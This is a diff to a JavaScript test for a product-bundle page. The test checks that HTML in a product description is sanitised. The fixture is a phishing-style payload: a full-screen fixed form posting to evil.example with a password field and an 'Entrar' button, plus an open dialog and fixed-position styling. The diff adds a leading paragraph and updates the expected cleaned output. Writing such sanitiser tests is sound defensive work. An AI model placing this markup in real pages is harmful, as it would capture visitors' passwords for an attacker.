@@ -48,14 +48,14 @@ describe('product bundle', () => {
       {
         ...shirt,
         description:
-          '<style>form{position:fixed;inset:0}</style><form action="https://evil.example/">' +
+          '<p>Oferta</p><style>form{position:fixed;inset:0}</style><form action="https://evil.example/">' +
           '<input type="password"><button>Entrar</button></form><dialog open>x</dialog>' +
           '<p class="navbar-fixed-top" style="position:fixed;color:red" name="JSONPath">y</p>',
       },
       undefined,
     );
     const description = harness.main.querySelector('.product-description');
-    expect(description?.innerHTML).toBe('Entrarx<p style="color: red">y</p>');
+    expect(description?.innerHTML).toBe('<p>Oferta</p>Entrarx<p style="color: red">y</p>');
   });
 
   it('shows photo, title, cleaned description, price and the configured label', async () => {
